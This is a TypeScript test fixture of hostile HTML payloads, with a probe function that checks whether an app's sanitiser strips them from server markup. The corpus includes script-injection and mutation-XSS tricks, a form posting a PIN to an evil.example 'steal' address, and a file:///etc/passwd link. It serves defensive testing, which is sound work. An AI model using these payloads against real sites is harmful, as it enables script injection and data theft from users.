/**
 * Server markup that tries every known way to run script, keep an event attribute, take over the
 * app's web view or change how the app resolves its own addresses. Views that show server markup
 * are given the whole corpus at once (`HOSTILE_MARKUP`) and checked with `probeMarkup`, in unit
 * tests and in the real browser. Every payload is one line; links that may open carry the
 * addresses of `HOSTILE_OPENS`, all others must open nothing.
 *
 * Plain data and DOM code only: the end-to-end tests hand `probeMarkup` to the browser.
 */
export const HOSTILE_PAYLOADS: readonly (readonly [name: string, markup: string])[] = [
  ['script element', '<script>window.__hostile = "script"</script>'],
  ['event attribute', '<img src="data:," onerror="window.__hostile = \'onerror\'" alt="">'],
  ['event attribute on text', '<b onclick="window.__hostile = \'onclick\'" onmouseover="x()">bold</b>'],
  ['script address', '<a href="javascript:window.__hostile = \'javascript\'">js</a>'],
  ['script address, encoded tab', '<a href="jav&#x09;ascript:window.__hostile = \'tab\'">tab</a>'],
  ['script address, upper case', '<a href="JAVASCRIPT:window.__hostile = \'upper\'">upper</a>'],
  ['data address', '<a href="data:text/html,&lt;script&gt;parent.__hostile=1&lt;/script&gt;">data</a>'],
  ['file address', '<a href="file:///etc/passwd">file</a>'],
  ['intent address', '<a href="intent://scan/#Intent;scheme=zxing;package=com.example;end">intent</a>'],
  ['vbscript address', '<a href="vbscript:msgbox(1)">vbs</a>'],
  ['about address', '<a href="about:blank">about</a>'],
  ['plain http', '<a href="http://city.example/plain">http</a>'],
  ['relative link', '<a href="other/page.html">relative</a>'],
  ['root-relative link', '<a href="/index.html?reset=1">root</a>'],
  ['query link', '<a href="?platform=ios">query</a>'],
  ['fragment link', '<a href="#top">fragment</a>'],
  ['protocol-relative link', '<a href="//evil.example/path">protocol-relative</a>'],
  ['https link', '<a href="https://city.example/plain">https</a>'],
  ['target _self', '<a href="https://city.example/self" target="_self">self</a>'],
  ['target _top', '<a href="https://city.example/top" target="_top">top</a>'],
  ['target _parent', '<a href="https://city.example/parent" target="_parent">parent</a>'],
  ['target _blank', '<a href="https://city.example/blank" target="_blank" rel="opener">blank</a>'],
  ['named target', '<a href="https://city.example/named" target="app">named</a>'],
  ['download link', '<a href="https://city.example/file.pdf" download>download</a>'],
  ['upper-case https', '<a href="HTTPS://CITY.EXAMPLE/Upper">upper https</a>'],
  ['nested element in a link', '<a href="https://city.example/nested"><b class="inner">nested</b></a>'],
  ['phone link', '<a href="tel:+351210000000">phone</a>'],
  ['mail link', '<a href="mailto:info@city.example">mail</a>'],
  ['empty phone link', '<a href="tel:   ">no phone</a>'],
  [
    'image map',
    '<map name="hostile-map"><area shape="rect" coords="0,0,10,10" href="https://city.example/area">' +
      '<area shape="rect" coords="10,0,20,10" href="javascript:window.__hostile = \'area\'">' +
      '<area shape="rect" coords="20,0,30,10" href="/relative-area"></map>' +
      '<img usemap="#hostile-map" src="data:," width="30" height="10" alt="">',
  ],
  [
    'svg link and script',
    '<svg><a xlink:href="javascript:window.__hostile = \'svg\'" href="javascript:window.__hostile = \'svg\'">' +
      '<text>svg</text></a><script>window.__hostile = "svg script"</script>' +
      '<animate onbegin="window.__hostile = \'animate\'" attributeName="x" dur="1s"></animate></svg>',
  ],
  [
    'svg foreign object',
    '<svg><foreignObject><iframe srcdoc="&lt;script&gt;parent.__hostile=1&lt;/script&gt;"></iframe></foreignObject></svg>',
  ],
  ['mathml link', '<math href="javascript:window.__hostile = \'math\'"><mi>x</mi></math>'],
  [
    'mathml style confusion',
    '<math><mtext><table><mglyph><style><img src=x onerror="window.__hostile = \'mxss\'"></style></mglyph></table></mtext></math>',
  ],
  [
    'noscript confusion',
    '<noscript><p title="</noscript><img src=x onerror=window.__hostile=\'noscript\'>"></p></noscript>',
  ],
  ['iframe srcdoc', '<iframe srcdoc="&lt;script&gt;parent.__hostile=1&lt;/script&gt;"></iframe>'],
  ['iframe address', '<iframe src="https://evil.example/"></iframe>'],
  [
    'object and embed',
    '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
  ],
  ['base address', '<base href="https://evil.example/">'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['stylesheet link', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['style element', '<style>body { display: none }</style>'],
  ['style attribute overlay', '<div style="position:fixed;inset:0;z-index:99999">overlay</div>'],
  [
    'form',
    '<form action="https://evil.example/steal" method="post"><input name="pin" value="1"><button>send</button></form>',
  ],
  [
    'form action on a button',
    '<button formaction="javascript:window.__hostile = \'formaction\'">go</button>',
  ],
  ['template', '<template><script>window.__hostile = "template"</script></template>'],
  [
    'details toggle',
    '<details open ontoggle="window.__hostile = \'toggle\'"><summary>more</summary></details>',
  ],
  ['media source', '<video><source onerror="window.__hostile = \'source\'" src="x"></video>'],
  ['forged app attributes', '<span data-test="alert-ok" id="ion-overlay-1" name="tab-1">forged</span>'],
];

/** The whole corpus, in one block whose class survives the sanitiser, so the probe can find it. */
export const HOSTILE_MARKUP = `<div class="hostile-corpus">${HOSTILE_PAYLOADS.map(([, markup]) => `<p>${markup}</p>`).join('')}</div>`;

/** What a click on every link of the corpus may open, in document order. */
export const HOSTILE_OPENS: readonly string[] = [
  'https://city.example/plain',
  'https://city.example/self',
  'https://city.example/top',
  'https://city.example/parent',
  'https://city.example/blank',
  'https://city.example/named',
  'https://city.example/file.pdf',
  'https://city.example/Upper',
  'https://city.example/nested',
  'tel:+351210000000',
  'mailto:info@city.example',
  'https://city.example/area',
];

/** What `probeMarkup` found in the corpus blocks of a view. */
export interface MarkupProbe {
  /** How many corpus blocks the view shows. */
  blocks: number;
  /** Elements that should never survive the sanitiser. */
  elements: string[];
  /** Attributes that should never survive it: event handlers, inline styles, frame contents. */
  attributes: string[];
  /** Links whose click the app let the web view follow. */
  followed: string[];
  /** Whatever a script of the corpus left on the window. */
  ran: unknown;
}

/**
 * Looks at every corpus block under `root` and clicks every link in it (on the element it holds,
 * when it holds one) as a visitor would. Self-contained, so that a browser can run it as it stands.
 */
export function probeMarkup(root: ParentNode): MarkupProbe {
  const forbidden = new Set([
    'script',
    'iframe',
    'frame',
    'object',
    'embed',
    'base',
    'meta',
    'link',
    'style',
    'form',
    'input',
    'button',
    'textarea',
    'select',
    'svg',
    'math',
    'template',
    'noscript',
    'foreignobject',
  ]);
  const scriptAddress = /^javascript:/i;
  // Event handlers, inline styles, frame contents, names the app's own elements answer to, and
  // addresses that would run script (the sanitiser marks those "unsafe:", which opens nothing).
  const badAttribute = (name: string, value: string) =>
    /^on/i.test(name) ||
    ['style', 'srcdoc', 'formaction', 'action', 'http-equiv', 'id', 'name', 'data-test'].includes(
      name.toLowerCase(),
    ) ||
    scriptAddress.test(value.replace(/[\u0000-\u0020]/g, ''));
  const blocks = Array.from(root.querySelectorAll('.hostile-corpus'));
  const probe: MarkupProbe = {
    blocks: blocks.length,
    elements: [],
    attributes: [],
    followed: [],
    ran: undefined,
  };
  for (const block of blocks) {
    for (const element of Array.from(block.querySelectorAll('*'))) {
      const tag = element.localName.toLowerCase();
      if (forbidden.has(tag)) probe.elements.push(tag);
      for (const attribute of Array.from(element.attributes))
        if (badAttribute(attribute.name, attribute.value)) probe.attributes.push(`${tag}[${attribute.name}]`);
    }
    // A tap lands on what the link holds, when it holds an element.
    const targets = Array.from(block.querySelectorAll('a, area')).map(
      (link) => link.querySelector('.inner') ?? link,
    );
    for (const target of targets) {
      const click = new MouseEvent('click', { bubbles: true, cancelable: true, composed: true });
      target.dispatchEvent(click);
      if (!click.defaultPrevented) probe.followed.push(target.closest('a, area')?.getAttribute('href') ?? '');
    }
  }
  probe.ran = (window as unknown as { __hostile?: unknown }).__hostile;
  return probe;
}

/** What every view must show of the corpus: no trace of its tricks, and no link followed. */
export function harmless(blocks = 1): MarkupProbe {
  return { blocks, elements: [], attributes: [], followed: [], ran: undefined };
}
